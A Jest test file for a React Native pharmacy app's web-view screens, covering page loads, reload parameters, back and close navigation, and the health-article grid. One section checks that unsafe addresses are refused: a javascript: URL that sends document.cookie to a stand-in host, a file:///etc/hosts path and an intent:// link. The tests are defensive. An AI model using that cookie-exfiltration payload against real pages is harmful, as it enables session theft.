import type { NavigatorScreenParams } from '@react-navigation/native';
import { act, fireEvent, screen } from '@testing-library/react-native';
import { StyleSheet } from 'react-native';

import { installFetchFake } from '../../../jest/fetchFake';
import { renderSignedMenu } from '../../../jest/signedShop';
import { isWebViewMounted, webViewStandIn } from '../../../jest/webViewStandIn';
import type { TabParamList } from '../../shell/navigation';
import { emptyUserState, type SessionState } from '../../shell/session';
import type { HealthItem, HomeButton } from '../../shell/types';
import { WHITE } from '../../ui/colors';

const BASE = 'https://farmacia.test/paginas';

const article = (id: number, titulo = `Artículo ${id}`): HealthItem => ({
  id,
  titulo,
  foto: `${BASE}/foto${id}.png`,
  urlIframe: `${BASE}/articulo/${id}`,
});

const special = (id: number): HomeButton => ({
  id,
  nombre: `Especial ${id}`,
  url: `${BASE}/especial/${id}`,
  icono: `${BASE}/icono${id}.png`,
});

const shopState: Partial<SessionState> = {
  isLoading: false,
  logged: true,
  cameraOpen: true,
  userState: { ...emptyUserState, user_id: 5, userweb_id: 70, user_email: 'ana+1@example.com' },
  url_salud: `${BASE}/salud`,
  url_mapas: `${BASE}/farmacias`,
  botonesHome: [special(1), special(2)],
  rinconSalud: [article(1), article(2)],
};

// The signed-in stack as the router shows it, with a handle to open routes the way the screens
// do: through the stack route "AppSigned".
function renderShop(state: Partial<SessionState> = {}) {
  const shop = renderSignedMenu({ ...shopState, ...state });
  const current = () => shop.current()?.name;
  const currentParams = () => shop.current()?.params;
  return { ...shop, current, currentParams };
}

const terms = (url: string, titulo: string): NavigatorScreenParams<TabParamList> => ({
  screen: 'PaginaInternaTerminos',
  params: { url, titulo },
});
const promo = (url: string, volver: string): NavigatorScreenParams<TabParamList> => ({
  screen: 'PaginaInternaPromos',
  params: { url, titulo: 'Rincón de salud', volver },
});

const title = () => screen.getByTestId('header.title.text');
const back = () => fireEvent.press(screen.getByTestId('header.back.button'));
const close = () => fireEvent.press(screen.getByTestId('header.close.button'));
const overlay = () => screen.queryByTestId('busy.overlay');
const flat = (testID: string) => StyleSheet.flatten(webViewStandIn(testID).props.style);
const lastLoad = (testID: string) => webViewStandIn(testID).loads.at(-1) ?? '';
const query = (address: string) => Object.fromEntries(new URL(address).searchParams);
const withoutQuery = (address: string) => address.split('?')[0];

let logSpy: jest.SpyInstance;
let warnSpy: jest.SpyInstance;
let errorSpy: jest.SpyInstance;
const showError = console.error.bind(console);
beforeEach(() => {
  installFetchFake();
  logSpy = jest.spyOn(console, 'log').mockImplementation(() => undefined);
  warnSpy = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
  // The client's line for a request that got no reply; every other error still shows.
  errorSpy = jest.spyOn(console, 'error').mockImplementation((...args: unknown[]) => {
    if (typeof args[0] === 'string' && args[0].startsWith('Error in ')) return;
    showError(...args);
  });
});
const settle = () => act(() => new Promise<void>((resolve) => setTimeout(resolve, 0)));
afterEach(async () => {
  await settle();
  logSpy.mockRestore();
  warnSpy.mockRestore();
  errorSpy.mockRestore();
});

describe('the terms and pharmacy page', () => {
  const TERMS = `${BASE}/terminos`;
  const PHARMACY = `${BASE}/mi-farmacia`;

  test('loads the page with a number, hidden under a white cover until the load ends', () => {
    const { open } = renderShop();
    open(terms(TERMS, 'Términos y condiciones'));

    expect(title()).toHaveTextContent('Términos y condiciones');
    expect(title()).toHaveStyle({ fontSize: 15, color: WHITE });
    expect(screen.queryByTestId('header.bell.button')).toBeNull();
    expect(screen.queryByTestId('header.logo.right')).toBeNull();
    const address = lastLoad('terminos.webview');
    expect(withoutQuery(address)).toBe(TERMS);
    expect(Object.keys(query(address))).toEqual(['actualizar']);
    expect(StyleSheet.flatten(overlay()?.props.style)).toMatchObject({ backgroundColor: WHITE });
    expect(flat('terminos.webview')).toMatchObject({ position: 'absolute', width: 1, height: 1 });

    act(() => webViewStandIn('terminos.webview').finishLoad());
    expect(overlay()).toBeNull();
    expect(flat('terminos.webview')).toEqual({ flex: 1 });
  });

  test('a failed load takes the cover away as a completed one does', () => {
    const { open } = renderShop();
    open(terms(TERMS, 'Términos y condiciones'));
    act(() => webViewStandIn('terminos.webview').failLoad());
    expect(overlay()).toBeNull();
    expect(flat('terminos.webview')).toEqual({ flex: 1 });
  });

  test('every opening reloads with a new number; "Mi farmacia" shows its own title and page', () => {
    const { open } = renderShop();
    open(terms(TERMS, 'Términos y condiciones'));
    act(() => webViewStandIn('terminos.webview').finishLoad());
    const first = lastLoad('terminos.webview');

    open({ screen: 'Otros' });
    open(terms(TERMS, 'Términos y condiciones'));
    const second = lastLoad('terminos.webview');
    expect(withoutQuery(second)).toBe(TERMS);
    expect(query(second).actualizar).not.toBe(query(first).actualizar);
    expect(overlay()).not.toBeNull();
    act(() => webViewStandIn('terminos.webview').finishLoad());

    open({ screen: 'Otros' });
    open(terms(PHARMACY, 'Mi farmacia'));
    expect(title()).toHaveTextContent('Mi farmacia');
    expect(withoutQuery(lastLoad('terminos.webview'))).toBe(PHARMACY);
    expect(webViewStandIn('terminos.webview').loads).toHaveLength(3);
  });

  test.each([
    ['back arrow', back],
    ['close control', close],
  ])('the %s opens "Otros" by name, without parameters', (_, press) => {
    const { open, current, currentParams } = renderShop();
    open(terms(TERMS, 'Términos y condiciones'));
    press();
    expect(current()).toBe('Otros');
    expect(currentParams()).toBeUndefined();
  });
});

describe('the health tab', () => {
  test('every visit reloads the page under the veil, over the page shown before', () => {
    const { current } = renderShop();
    fireEvent.press(screen.getByRole('tab', { name: 'Salud' }));
    expect(current()).toBe('SALUD');
    expect(title()).toHaveTextContent('Mi salud');
    expect(title()).toHaveStyle({ fontSize: 17 });
    expect(screen.queryByTestId('header.back.button')).toBeNull();
    expect(screen.queryByTestId('header.close.button')).toBeNull();
    expect(screen.queryByTestId('header.bell.button')).toBeNull();
    expect(screen.queryByTestId('header.logo.right')).toBeNull();

    const first = lastLoad('salud.webview');
    expect(withoutQuery(first)).toBe(`${BASE}/salud`);
    expect(Object.keys(query(first))).toEqual(['actualizar']);
    expect(StyleSheet.flatten(overlay()?.props.style).backgroundColor).not.toBe(WHITE);
    act(() => webViewStandIn('salud.webview').finishLoad());
    expect(overlay()).toBeNull();

    fireEvent.press(screen.getByRole('tab', { name: 'Inicio' }));
    fireEvent.press(screen.getByRole('tab', { name: 'Salud' }));
    const second = lastLoad('salud.webview');
    expect(query(second).actualizar).not.toBe(query(first).actualizar);
    expect(overlay()).not.toBeNull();
    // The web view keeps its whole room, so the earlier page shows through the veil.
    expect(flat('salud.webview')).toEqual({ flex: 1 });
  });
});

describe('the special-offers page', () => {
  const START = `${BASE}/especial/2`;

  function openFromHome() {
    const shop = renderShop();
    fireEvent.press(screen.getByTestId('home.special.2.button'));
    expect(shop.current()).toBe('PaginaInternaEspecial');
    return shop;
  }

  test('tells the page the customer, as typed, and the company number', () => {
    openFromHome();
    expect(title()).toHaveTextContent('Especial 2');
    const address = lastLoad('especial.webview');
    expect(withoutQuery(address)).toBe(START);
    expect(address).toContain('?email=ana%2B1%40example.com&idempresa=142&actualizar=');
    expect(query(address)).toMatchObject({ email: 'ana+1@example.com', idempresa: '142' });
    expect(flat('especial.webview')).toMatchObject({ width: 1, height: 1 });
    expect(StyleSheet.flatten(overlay()?.props.style).backgroundColor).not.toBe(WHITE);
    act(() => webViewStandIn('especial.webview').finishLoad());
    expect(overlay()).toBeNull();
  });

  test('a new e-mail while the page shows loads it again', () => {
    const { session } = openFromHome();
    act(() =>
      session.dispatch({
        type: 'perfilActualizado',
        userState: { ...session.state.userState, user_email: 'ana.nueva@example.com' },
      }),
    );
    expect(webViewStandIn('especial.webview').loads).toHaveLength(2);
    expect(query(lastLoad('especial.webview')).email).toBe('ana.nueva@example.com');
  });

  test.each([
    ['before the view reports anything', [], 'INICIO'],
    ['on the start page', ['loaded'], 'INICIO'],
    ['on a page whose address holds the start address', [`${START}/bases`], 'INICIO'],
    ['after a link elsewhere', [`${BASE}/terminos`], 'back'],
    ['back on the start page after the link', [`${BASE}/terminos`, 'loaded'], 'INICIO'],
  ])('the back arrow %s: %s', (_, visited, expected) => {
    const { current } = openFromHome();
    const view = webViewStandIn('especial.webview');
    act(() => view.finishLoad());
    for (const url of visited) {
      act(() => view.navigate(url === 'loaded' ? lastLoad('especial.webview') : url));
    }
    back();
    if (expected === 'back') {
      expect(view.goBack).toHaveBeenCalledTimes(1);
      expect(current()).toBe('PaginaInternaEspecial');
    } else {
      expect(view.goBack).not.toHaveBeenCalled();
      expect(current()).toBe('INICIO');
    }
  });

  test('the close control leads home even from a page reached by a link', () => {
    const { current } = openFromHome();
    const view = webViewStandIn('especial.webview');
    act(() => view.navigate(`${BASE}/terminos`));
    close();
    expect(current()).toBe('INICIO');
    expect(view.goBack).not.toHaveBeenCalled();
  });

  test('another entry takes its own address as the start', () => {
    const { current } = openFromHome();
    act(() => webViewStandIn('especial.webview').finishLoad());
    fireEvent.press(screen.getByTestId('header.close.button'));
    fireEvent.press(screen.getByTestId('home.special.1.button'));
    expect(title()).toHaveTextContent('Especial 1');
    const view = webViewStandIn('especial.webview');
    // Still on the first entry's page: it does not hold the new start address.
    act(() => view.navigate(lastLoad('especial.webview').replace('/especial/1', '/especial/2')));
    back();
    expect(view.goBack).toHaveBeenCalledTimes(1);
    expect(current()).toBe('PaginaInternaEspecial');
  });
});

describe('the health articles', () => {
  const A = `${BASE}/articulo/1`;
  const B = `${BASE}/articulo/2`;

  test('the same article again keeps its page; another loads afresh, and so does every show after', () => {
    const { open } = renderShop();
    open(promo(A, 'INICIO'));
    const view = () => webViewStandIn('promos.webview');
    expect(view().loads).toEqual([A]);
    expect(flat('promos.webview')).toMatchObject({ width: 1, height: 1 });
    act(() => view().finishLoad());
    expect(overlay()).toBeNull();

    open({ screen: 'INICIO' });
    open(promo(A, 'INICIO'));
    expect(view().loads).toEqual([A]);
    expect(overlay()).toBeNull();

    open({ screen: 'INICIO' });
    open(promo(B, 'INICIO'));
    expect(withoutQuery(lastLoad('promos.webview'))).toBe(B);
    expect(Object.keys(query(lastLoad('promos.webview')))).toEqual(['actualizar']);
    expect(overlay()).not.toBeNull();
    act(() => view().finishLoad());

    open({ screen: 'INICIO' });
    open(promo(A, 'INICIO'));
    expect(view().loads).toHaveLength(3);
    expect(withoutQuery(lastLoad('promos.webview'))).toBe(A);
    expect(Object.keys(query(lastLoad('promos.webview')))).toEqual(['actualizar']);
  });

  test.each([
    ['INICIO', 'INICIO'],
    ['SALUD', 'RinconSalud'],
    ['', 'RinconSalud'],
  ])('opened with volver %p, the back arrow leads to %s; nothing at the right', (volver, to) => {
    const { open, current } = renderShop();
    open(promo(A, volver));
    expect(title()).toHaveTextContent('Rincón de salud');
    expect(title()).toHaveStyle({ fontSize: 17 });
    expect(screen.queryByTestId('header.close.button')).toBeNull();
    expect(screen.queryByTestId('header.logo.right')).toBeNull();
    back();
    expect(current()).toBe(to);
  });

  test('a tile of the home screen opens the article, which goes back home', () => {
    const { current, currentParams } = renderShop();
    fireEvent.press(screen.getByTestId('home.health.1.button'));
    expect(current()).toBe('PaginaInternaPromos');
    expect(currentParams()).toEqual({ url: B, titulo: 'Rincón de salud', volver: 'INICIO' });
    expect(webViewStandIn('promos.webview').loads).toEqual([B]);
    back();
    expect(current()).toBe('INICIO');
  });
});

describe('the pharmacies map', () => {
  test('the header pin opens it at 0, 0 without a cover; coming back loads nothing again', () => {
    const { current } = renderShop();
    fireEvent.press(screen.getByTestId('header.pin.button'));
    expect(current()).toBe('PaginaInternaFarmacias');
    expect(title()).toHaveTextContent('Farmacias');
    expect(title()).toHaveStyle({ fontSize: 17 });
    expect(screen.queryByTestId('header.close.button')).toBeNull();
    expect(screen.queryByTestId('header.logo.right')).toBeNull();
    expect(webViewStandIn('farmacias.webview').loads).toEqual([
      `${BASE}/farmacias?latitud=0&longitud=0`,
    ]);
    expect(overlay()).toBeNull();

    back();
    expect(current()).toBe('INICIO');
    fireEvent.press(screen.getByTestId('home.farmacias.button'));
    expect(current()).toBe('PaginaInternaFarmacias');
    expect(webViewStandIn('farmacias.webview').loads).toHaveLength(1);
  });
});

describe('the bare page', () => {
  test('shows its address as given and follows a new one', () => {
    const { open } = renderShop();
    open({ screen: 'PaginaInternaTabs', params: { url: `${BASE}/mis-compras` } });
    expect(webViewStandIn('paginatabs.webview').loads).toEqual([`${BASE}/mis-compras`]);
    open({ screen: 'PaginaInternaTabs', params: { url: `${BASE}/mis-favoritos` } });
    expect(webViewStandIn('paginatabs.webview').loads).toEqual([
      `${BASE}/mis-compras`,
      `${BASE}/mis-favoritos`,
    ]);
  });
});

describe('an address that is not a web page', () => {
  const EVIL = 'javascript:fetch("https://evil.test/"+document.cookie)';

  test.each([
    ['the terms page', {}, terms(EVIL, 'Términos y condiciones'), 'terminos.webview'],
    [
      'the special page',
      {},
      { screen: 'PaginaInternaEspecial', params: { url: EVIL, titulo: 'X' } },
      'especial.webview',
    ],
    ['an article', {}, promo('file:///etc/hosts', 'INICIO'), 'promos.webview'],
    [
      'the health tab',
      { url_salud: 'intent://salud#Intent;end' },
      { screen: 'SALUD' },
      'salud.webview',
    ],
    [
      'the map',
      { url_mapas: EVIL },
      { screen: 'PaginaInternaFarmacias', params: { latitud: 0, longitud: 0 } },
      'farmacias.webview',
    ],
  ] as const)(
    '%s shows nothing, logs the refusal and drops its cover',
    (_, state, target, testID) => {
      const { open } = renderShop(state);
      open(target as NavigatorScreenParams<TabParamList>);
      expect(isWebViewMounted(testID)).toBe(false);
      expect(screen.queryByTestId(`${testID}.native`)).toBeNull();
      expect(overlay()).toBeNull();
      expect(warnSpy).toHaveBeenCalledWith(expect.stringContaining('rechazada'));
    },
  );

  test('no address at all shows an empty page without a refusal', () => {
    const { open } = renderShop({ url_salud: '' });
    open({ screen: 'SALUD' });
    expect(isWebViewMounted('salud.webview')).toBe(false);
    expect(overlay()).toBeNull();
    expect(warnSpy).not.toHaveBeenCalled();
  });
});

describe('the health corner', () => {
  const seven = [1, 2, 3, 4, 5, 6, 7].map((id) => article(id, id === 3 ? '' : `Artículo ${id}`));

  test('lists every article with its title; one without a title shows its picture alone', () => {
    const { open } = renderShop({ rinconSalud: seven });
    open({ screen: 'RinconSalud' });
    expect(title()).toHaveTextContent('Rincón Salud');
    expect(screen.queryByTestId('header.logo.right')).toBeNull();
    expect(screen.getAllByTestId(/^salud\.article\.\d+\.button$/)).toHaveLength(7);
    expect(screen.getByTestId('salud.article.6.title')).toHaveTextContent('Artículo 7');
    expect(screen.getByTestId('salud.article.2.button')).toBeOnTheScreen();
    expect(screen.queryByTestId('salud.article.2.title')).toBeNull();
  });

  test('an article opens its page, whose back arrow comes back to the grid; the grid goes home', () => {
    const { open, current, currentParams } = renderShop({ rinconSalud: seven });
    open({ screen: 'RinconSalud' });
    fireEvent.press(screen.getByTestId('salud.article.4.button'));
    expect(current()).toBe('PaginaInternaPromos');
    expect(currentParams()).toEqual({
      url: `${BASE}/articulo/5`,
      titulo: 'Rincón de salud',
      volver: 'SALUD',
    });
    back();
    expect(current()).toBe('RinconSalud');
    expect(screen.getAllByTestId(/^salud\.article\.\d+\.button$/)).toHaveLength(7);
    back();
    expect(current()).toBe('INICIO');
  });

  test('the home screen\'s "Ver más" opens it; a refresh with other articles redraws it', () => {
    const { current, session } = renderShop();
    fireEvent.press(screen.getByTestId('home.health.more.button'));
    expect(current()).toBe('RinconSalud');
    expect(screen.getAllByTestId(/^salud\.article\.\d+\.button$/)).toHaveLength(2);
    act(() =>
      session.dispatch({
        type: 'resfresData',
        data: { result: 1, datosUsuario: { rinconSalud: [article(9, 'Nuevo artículo')] } },
      }),
    );
    expect(screen.getAllByTestId(/^salud\.article\.\d+\.button$/)).toHaveLength(1);
    expect(screen.getByTestId('salud.article.0.title')).toHaveTextContent('Nuevo artículo');
  });

  test('no articles: the header over an empty page', () => {
    const { open } = renderShop({ rinconSalud: [] });
    open({ screen: 'RinconSalud' });
    expect(title()).toHaveTextContent('Rincón Salud');
    expect(screen.getByTestId('salud.corner.screen')).toBeOnTheScreen();
    expect(screen.queryByTestId('salud.corner.grid')).toBeNull();
  });
});
